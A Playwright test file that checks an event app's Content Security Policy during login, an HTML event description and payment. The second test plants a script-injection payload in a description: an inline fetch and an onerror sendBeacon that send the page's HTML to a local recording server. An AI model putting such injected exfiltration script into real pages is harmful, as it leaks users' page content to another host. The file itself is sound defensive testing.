/*
 * Two browser journeys run against the demo server's in-memory state. Each first puts its own HTML
 * into the event "mt-kajak", then loads the app and finds that event through the search, so the
 * app fetches the changed text. The first collects policy refusals over the whole way from start
 * to payment and expects none. The second plants a script in the description and runs a second
 * local server that records whatever reaches it.
 */
import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';
import type { Frame, Page } from '@playwright/test';
import { answerPushQuestion, DEMO_MEMBERS, type DemoServer, expect, shot, test } from './fixtures.ts';

// The app under its page policy: it starts, logs in, shows an event's HTML in the web view and the
// payment page in its frame without the browser refusing anything; a description's own script reaches
// no other host, while its pictures still show.

/** Everything the browser refused under a policy, in the page and in every frame. */
function policyViolations(page: Page): string[] {
  // The caller gets this very array, and the handler below goes on filling it after the return, so
  // it has to be read at the end of a test.
  const found: string[] = [];
  page.on('console', (m) => {
    // Matches both the browser's own console text and the line the init script prints, so one
    // refusal can be listed twice; the test only asks whether the list is empty.
    if (/Content Security Policy|policy violation/i.test(m.text())) found.push(m.text());
  });
  // An init script runs in each document loaded afterwards, child frames included, before that
  // document's own scripts. Hence the collector must be set up before the first goto. Printing to
  // the console is what carries the event out of the page to the handler above.
  void page.addInitScript(() =>
    document.addEventListener('securitypolicyviolation', (e) =>
      console.error(`policy violation: ${e.violatedDirective} ${e.blockedURI}`),
    ),
  );
  return found;
}

/**
 * Writes straight into the server's state, so it has to run before the app fetches the event. An
 * unknown id throws here instead of leaving the old text in place.
 */
function setDescription(demo: DemoServer, id: string, html: string) {
  demo.ctx.state.meetups.find((m) => m.id === id)!.description = html;
}

async function openEvent(page: Page, title: string, id: string) {
  await page.getByRole('tab', { name: 'Events' }).click();
  await page.getByTestId('search-input').fill(title);
  // The same event may be drawn as a compact card, a full item or both; first() keeps the click
  // from failing when two elements match.
  await page
    .getByTestId(`meetup-compact-${id}`)
    .or(page.getByTestId(`meetup-item-${id}`))
    .first()
    .click();
}

/** The web view's document, once its measuring script has reported a height. */
async function webViewFrame(page: Page): Promise<Frame> {
  // A missing box counts as height 0, so the poll also waits for the view to appear. contentFrame
  // gives a frame only for an iframe, so the test id must sit on the iframe itself.
  const view = page.getByTestId('auto-height-web-view').first();
  await expect.poll(async () => (await view.boundingBox())?.height ?? 0).toBeGreaterThan(20);
  return (await (await view.elementHandle()).contentFrame())!;
}

test.describe('the page policy', () => {
  test('the app logs in, shows HTML and pays under it, with the HTML view in its own font', async ({
    page,
    demo,
  }) => {
    const violations = policyViolations(page);
    setDescription(
      demo,
      'mt-kajak',
      '<p>Padl ud på <strong>Vejle Fjord</strong>.</p><ul><li>Våddragt</li><li>Instruktør</li></ul>',
    );
    const answer = await page.goto('/');
    const headers = answer!.headers();
    // The semicolon is part of the check: "script-src 'self' 'unsafe-inline';" would not match, so
    // no further source can follow 'self' unnoticed.
    expect(headers['content-security-policy']).toContain("script-src 'self';");
    expect(headers['content-security-policy']).toContain("frame-ancestors 'self'");
    expect(headers['x-content-type-options']).toBe('nosniff');
    expect(headers['referrer-policy']).toBe('no-referrer');

    await expect(page.getByRole('tab', { name: 'Events' })).toBeVisible();
    await openEvent(page, 'Kajaktur på Vejle Fjord', 'mt-kajak');
    await expect(page.getByTestId('open-meetup-details-screen')).toBeVisible();
    await page.getByRole('button', { name: 'Tilmeld mig (kræver login)' }).click();
    await page.getByText('Allerede medlem? Login').click();
    await page.getByTestId('login-identifier').fill(DEMO_MEMBERS.mads.email);
    await page.getByTestId('login-password').fill(DEMO_MEMBERS.mads.password);
    await page.getByText('Fortsæt', { exact: true }).click();
    await answerPushQuestion(page);
    await expect(page.getByTestId('meetup-details-screen')).toBeVisible();

    await page.getByText('Vis mere').click();
    const html = await webViewFrame(page);
    await expect(html.getByText('Vejle Fjord')).toBeVisible();
    // Only faces with status "loaded" count; one that is declared but never fetched, or whose
    // download was refused, is left out.
    const faces = await html.evaluate(() =>
      document.fonts.ready.then(() =>
        [...document.fonts].filter((f) => f.status === 'loaded').map((f) => `${f.family} ${f.weight}`),
      ),
    );
    expect(faces).toEqual(expect.arrayContaining(['Montserrat 400', 'Montserrat 600']));
    await shot(page, 'security-event-html.png');

    await page.getByTestId('meetup-action-button').click();
    await page.getByRole('button', { name: /Gå til betaling/ }).click();
    const payment = page.frameLocator('[data-testid="payment-sheet"] iframe');
    await expect(payment.getByRole('button', { name: 'Betal' })).toBeVisible();
    await shot(page, 'security-payment-page.png');
    await payment.getByRole('button', { name: 'Betal' }).click();
    await expect(page.getByTestId('purchase-success-screen')).toBeVisible();
    // Compared last, so that refusals from every step above, the payment frame included, are in
    // the list.
    expect(violations).toEqual([]);
  });

  test("a description's script reaches no other host; its pictures show", async ({ page, demo }) => {
    const reached: string[] = [];
    // Port 0 lets the system pick a free port, which makes this another origin than the demo
    // server. Any request is recorded, whatever its path.
    const other = createServer((req, res) => {
      reached.push(req.url ?? '');
      res.writeHead(204, { 'access-control-allow-origin': '*' }).end();
    });
    await new Promise<void>((resolve) => other.listen(0, '127.0.0.1', resolve));
    const away = `http://127.0.0.1:${(other.address() as AddressInfo).port}`;
    try {
      // The text tries two ways out: an inline script that fetches, and an inline onerror handler
      // that sends a beacon once the image "x" fails to load.
      setDescription(
        demo,
        'mt-kajak',
        `<p>Se billedet.</p><img id="pic" alt="Plakat" src="${demo.url}/media/posters/fredagsbar.png">` +
          `<script>fetch('${away}/fetch?d=' + encodeURIComponent(document.body.innerHTML))</script>` +
          `<img alt="" src="x" onerror="navigator.sendBeacon('${away}/beacon')">`,
      );
      await page.goto('/');
      await openEvent(page, 'Kajaktur på Vejle Fjord', 'mt-kajak');
      const html = await webViewFrame(page);
      // naturalWidth stays 0 until a picture has been loaded and decoded, so a refused one would
      // never pass.
      await expect
        .poll(() => html.locator('#pic').evaluate((img: HTMLImageElement) => img.naturalWidth))
        .toBeGreaterThan(0);
      // The view has reported its height: every script of the page has had its turn.
      expect(reached).toEqual([]);
    } finally {
      // Runs after a failed check too, so the listening port is not left open for later tests.
      await new Promise<void>((resolve) => other.close(() => resolve()));
    }
  });
});
